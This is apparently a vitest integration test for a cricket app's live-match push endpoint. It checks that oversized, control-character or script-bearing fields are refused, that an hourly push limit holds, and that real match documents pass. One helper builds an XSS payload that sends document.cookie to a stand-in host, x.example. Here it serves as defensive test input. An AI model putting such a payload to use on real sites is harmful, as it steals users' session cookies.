// The live push's checks as a stranger probes them over HTTP, against the real stand-in and
// redis-server: a document's texts meet the rule of a save, its size what a finished Test fills,
// and one user pushes only so many live matches an hour. The app's own documents pass: a 50-over
// match played through the match centre, and a five-day Test of its balls.

import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { dlsCalculator } from '../../src/dls/dls';
import { liveDocument, type LiveDocument } from '../../src/match_centre/live/live_document';
import { LIVE_DOCUMENT_MAX_LENGTH } from '../../src/match_centre/live/live_document_check';
import { replayMatch } from '../../src/match_centre/scoring/replay/replay_match';
import { buildLongTestMatch } from '../../src/match_centre/testing/long_test_match';
import { openNodeDatabase } from '../../src/tables/testing/node_database';
import { startRedisStack, type RedisStack } from '../redis/redis_stack';
import { generateDecidedMatch } from '../seed/match_generator';
import { seedMatchPlans, seedPlayerKey } from '../seed/seed_matches_plan';
import { startService, type RunningService } from '../service_server';
import { LIVE_MATCHES_PER_HOUR } from './live_push_allowance';
import { storeServiceMatch } from '../match_store/service_matches';
import { establishedUser } from '../testing/service_calls';

/**
 * Started once and shared by the whole run. Redis is not flushed between tests, so a check that a
 * key is absent needs a match key that no earlier test got accepted.
 */
let redis: RedisStack;
let service: RunningService;
/** The seed's 50-over match as the scorer's phone pushes it at its end. */
let played: LiveDocument;

/** Plays the seed's 50-over match delivery by delivery through the match centre and builds its document. */
async function playedOneDayMatch(): Promise<LiveDocument> {
  // The first plan of 50 overs is taken; the seed has to hold one, since nothing here handles a
  // missing plan.
  const seedPlan = seedMatchPlans().find((p) => p.plan.overs === 50)!;
  const file = generateDecidedMatch(seedPlan.plan);
  const { first, second } = seedPlan.plan;
  const teamKeys = new Map([
    [first.name, seedPlan.firstKey],
    [second.name, seedPlan.secondKey],
  ]);
  // The key comes from the player's position in his team's list, so the order of `players`
  // matters. A team other than the first is looked up in the second's list, and a name in neither
  // gives position -1.
  const playerKey = (team: string, name: string) => seedPlayerKey(teamKeys.get(team) ?? '', (team === first.name ? first : second).players.indexOf(name));
  const node = openNodeDatabase(undefined, undefined, { print: () => undefined });
  // The replay has to finish before the reads below, which take the match back out of this
  // database under the key made from the file's id.
  await replayMatch(node.db, file, dlsCalculator, { placing: { teamKeys, playerKey } });
  const mk = `cricsheet-${file.id}`;
  return liveDocument((await node.db.getSingleOrNullMatchInfoData(mk))!, await node.db.getPlayingAndSquadPlayersOfMatch(mk), await node.db.getAllBallByBallOfMatch(mk));
}

/**
 * Only ball and player entries are widened by these keys; the match's info goes into the Test
 * document without passing through `named`.
 */
const NAMES = ['un', 'bt1n', 'bt2n', 'bl1n', 'fl1n', 'fl2n', 'fl3n', 'wkbln'];

/**
 * A five-day Test of `balls` balls made of the played match's ball and player entries, in four
 * innings, under match key `mk`; with `fullNames` every name holds the 100 characters its field takes.
 */
function testMatchDocument(mk: string, balls: number, fullNames = false): LiveDocument {
  // Padding comes before the cut, so each name ends at exactly 100 characters: "Asha" becomes its
  // 4 letters, a space and 95 n's. A null under one of these keys turns into the text "null" and
  // is padded too, so empty name fields also count at full width.
  const named = (row: Record<string, unknown>) =>
    Object.fromEntries(Object.entries(row).map(([key, value]) => [key, fullNames && NAMES.includes(key) ? `${String(value)} ${'n'.repeat(100)}`.slice(0, 100) : value]));
  // Rounded up so that no ball falls into a fifth innings: 2,700 balls give 675 an innings, 10,000
  // give 2,500.
  const perInnings = Math.ceil(balls / 4);
  const bb = Array.from({ length: balls }, (_, i) => {
    // Starts again at the first ball once the played match runs out.
    const ball = played.bb[i % played.bb.length];
    // `bid` restarts with each innings while the day runs over the whole match: of 2,700 balls,
    // index 675 is ball 1 of innings 2, index 540 is the first of day 2, and index 2,699 still
    // falls on day 5.
    return named({ ...ball, mk, in: Math.floor(i / perInnings) + 1, bid: (i % perInnings) + 1, tday: Math.floor((5 * i) / balls) + 1 });
  });
  // The played match's entries serve twice, the second time with `btino` raised by 2, so innings 1
  // and 2 become 3 and 4; an entry without one counts as 1.
  const tpl = [1, 2].flatMap((pair) => played.tpl.map((row) => named({ ...row, mk, btino: Number(row.btino ?? 1) + 2 * (pair - 1) })));
  return { info: { ...played.info, mk, mfmt: 5, tday: 5, idn: 4 }, tpl, bb };
}

beforeAll(async () => {
  redis = await startRedisStack();
  // Needs the running Redis, hence the order.
  service = await startService({ allowedOrigins: [], redisLive: redis.live });
  played = await playedOneDayMatch();
}, 60_000);

afterAll(async () => {
  // Either may be unset when the setup failed halfway; the service closes before the Redis it
  // uses.
  await service?.close();
  await redis?.stop();
});

/**
 * Counts on through the run, so each call gives a user whose hourly allowance and held bytes start
 * from nothing.
 */
let scorer = 0;
/** A new user's own new match, as a stranger makes one. */
function strangersMatch(mk: string): string {
  const uk = `uk-stranger-${++scorer}`;
  storeServiceMatch(service.sql, { mk, scorerUk: uk });
  return uk;
}

beforeEach(() => {
  // P1 and T1 are stored again for a new user in each row of their tables, so the row of the last
  // one goes first.
  service.sql.prepare('DELETE FROM matches').run();
});

/**
 * The write is named twice: the request is a POST, and its body carries the method "PUT" with the
 * document. Every push signs in with a session of its own.
 */
async function push(mk: string, document: unknown, uid: string): Promise<{ status: number; message: string }> {
  const headers = { 'Content-Type': 'application/json', Authorization: `Bearer ${service.sessions.issue(uid)}` };
  const response = await fetch(`${service.url}/matches/id/${mk}/live`, { method: 'POST', headers, body: JSON.stringify({ method: 'PUT', data: document }) });
  // A reply without a message reads as '', which the accepted pushes below compare against.
  return { status: response.status, message: String(((await response.json()) as { message?: unknown }).message ?? '') };
}

/**
 * `info` is merged key by key, but a list given in `rows` replaces the default list whole.
 */
const small = (mk: string, info: Record<string, unknown> = {}, rows: Partial<LiveDocument> = {}) => ({
  info: { mk, atmn: 'Blues', offa: 2, ...info },
  tpl: [{ mk, tmk: 'TA', uk: 'a1', btino: 1, un: 'Asha', offa: 1 }],
  bb: [{ mk, bid: 1, in: 1, rn: 4, bt1n: 'Asha', offa: 1 }],
  ...rows,
});
/**
 * The fixed text takes 54 characters and the padding is `length` less 60, so script(120) is 114
 * long and script(200) is 194: both past the 100 their fields take.
 */
const script = (length: number) => `<script>fetch("//x.example/"+document.cookie)${' '.repeat(Math.max(0, length - 60))}</script>`;

describe("a stranger's live push of his own match", () => {
  // Documents are given as functions because this table is read before `beforeAll` has set
  // `played`. The last row has exactly the 10,000 balls the schema's list allows, so it is the
  // length that refuses it.
  it.each<[string, (mk: string) => unknown, RegExp]>([
    ['a script in "mve" longer than the venue takes', (mk) => small(mk, { mve: script(120) }), /mve" is longer than 100 characters/],
    ['a script in "mve" over two lines', (mk) => small(mk, { mve: '<script>\nalert(1)</script>' }), /mve" holds a control/],
    ['a title turned around by a direction mark', (mk) => small(mk, { mtl: 'Final \u202eteg' }), /mtl" holds a control/],
    ["a player's name with a zero-width joiner", (mk) => small(mk, {}, { tpl: [{ mk, tmk: 'TA', uk: 'a1', un: 'As\u200dha' }] }), /un" holds a control/],
    ["a batter's name longer than a name takes", (mk) => small(mk, {}, { bb: [{ mk, bid: 1, bt1n: 'a'.repeat(101) }] }), /"bb\.0\.bt1n" is longer than 100/],
    ['a key the app never writes', (mk) => small(mk, {}, { bb: [{ mk, bid: 1, html: '<b>' }] }), /"bb\.0" has unknown key "html"/],
    ['a figure past what a match reaches', (mk) => small(mk, { i1sc: 1e15 }), /"info\.i1sc"/],
    ['a change whose new row holds a script', (mk) => ({ base: 'v1', info: { mk }, tpl: [], bb: [{ mk, bid: 2, bl1n: script(200) }] }), /bl1n" is longer/],
    ['a document longer than a finished Test', (mk) => testMatchDocument(mk, 10_000, true), /characters long, more than the 4194304/],
  ])('refuses %s (400) and stores nothing', async (_probe, documentOf, message) => {
    const uid = strangersMatch('P1');
    const reply = await push('P1', documentOf('P1'), uid);
    expect(reply.status).toBe(400);
    expect(reply.message).toMatch(message);
    expect(await redis.admin.command('EXISTS', 'matches:P1')).toBe(0);
  });

  it(`takes ${LIVE_MATCHES_PER_HOUR} new matches within the hour and refuses the next (429), while those go on and another user's push goes`, async () => {
    const uid = 'uk-filler';
    // Beyond the few matches of a new account.
    establishedUser(service, uid);
    const keys = Array.from({ length: LIVE_MATCHES_PER_HOUR + 1 }, (_, i) => `F${i}`);
    // All are stored first, so the last push is refused for the allowance and not for an unknown
    // match.
    for (const mk of keys) storeServiceMatch(service.sql, { mk, scorerUk: uid });
    for (const mk of keys.slice(0, -1)) expect((await push(mk, small(mk), uid)).status).toBe(200);
    const refused = await push(keys.at(-1)!, small(keys.at(-1)!), uid);
    expect(refused).toEqual({ status: 429, message: expect.stringMatching(/pushed 20 live matches within the hour/) });
    expect(await redis.admin.command('EXISTS', `matches:${keys.at(-1)}`)).toBe(0);
    // F0 is already counted within the hour, so a full allowance does not stop it.
    expect((await push('F0', small('F0', { offa: 3 }), uid)).status).toBe(200);
    expect((await push('P2', small('P2'), strangersMatch('P2'))).status).toBe(200);
  });
});

describe("the app's own documents", () => {
  it('a 50-over match played through the match centre passes as the phone pushes it', async () => {
    const mk = String(played.info.mk);
    const uid = strangersMatch(mk);
    expect(await push(mk, played, uid)).toEqual({ status: 200, message: '' });
    // Compared as parsed JSON: the checks may refuse a document but must not drop or change a
    // value in it.
    expect(JSON.parse((await redis.admin.command('GET', `matches:${mk}`)) as string)).toEqual(played);
  });

  // The two figures fence in the JSON's length, so that a document grown or shrunk by a change to
  // the rows shows up here.
  it.each([
    ['its players as named', false, 1_000_000, 1_400_000],
    ['every name at the full width of its field', true, 1_600_000, 2_200_000],
  ])('a five-day Test of 2,700 balls passes with %s', async (_names, fullNames, least, most) => {
    const document = testMatchDocument('T1', 2_700, fullNames);
    const length = JSON.stringify(document).length;
    expect(length).toBeGreaterThan(least);
    expect(length).toBeLessThan(Math.min(most, LIVE_DOCUMENT_MAX_LENGTH));
    expect(await push('T1', document, strangersMatch('T1'))).toEqual({ status: 200, message: '' });
  });

  it("a Test of 10,000 balls with a comment on every ball passes as the app's builder makes it, a new account's own", async () => {
    const node = openNodeDatabase(undefined, undefined, { print: () => undefined });
    const match = await buildLongTestMatch(node.db, 10_000, 'T2');
    const comment = 'Full and wide outside off, driven firmly to cover, no run.';
    // Each copy keeps the prototype of its ball, which a plain spread would lose along with any
    // accessors and methods defined there; the database's own rows stay without the comment.
    const balls = (await node.db.getAllBallByBallOfMatch('T2')).map((ball) => Object.assign(Object.create(Object.getPrototypeOf(ball) as object) as typeof ball, ball, { comment }));
    const document = liveDocument((await node.db.getSingleOrNullMatchInfoData(match.matchKey))!, await node.db.getPlayingAndSquadPlayersOfMatch('T2'), balls);
    await node.dispose();
    // Shows that the document really is near the limit; a new account may hold one document of the
    // greatest length, so its user must hold nothing else.
    expect(JSON.stringify(document).length).toBeGreaterThan(3_200_000);
    expect(await push('T2', document, strangersMatch('T2'))).toEqual({ status: 200, message: '' });
  }, 60_000);
});
